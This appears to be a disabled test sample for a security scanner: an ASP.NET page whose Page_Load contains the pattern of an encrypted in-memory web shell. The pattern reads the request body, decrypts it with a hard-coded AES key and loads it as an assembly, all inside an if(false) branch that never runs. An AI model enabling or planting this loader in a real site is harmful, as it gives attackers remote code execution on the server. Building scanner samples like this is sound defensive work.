<%@ Page Language="C#" %>
<%@ Import Namespace="System.Reflection" %>
<script runat="server">
  // Harmless demo sample for the scanner: the shape of an in-memory assembly loader
  // (decrypt the request body, load it, instantiate it) inside a branch that never runs.
  protected void Page_Load(object sender, EventArgs e)
  {
      if (false)
      {
          byte[] k = System.Text.Encoding.Default.GetBytes("0123456789abcdef");
          byte[] c = Request.BinaryRead(Request.ContentLength);
          Assembly.Load(new System.Security.Cryptography.RijndaelManaged().CreateDecryptor(k, k)
              .TransformFinalBlock(c, 0, c.Length)).CreateInstance("U").Equals(this);
      }
      Response.Write("disabled");
  }
</script>
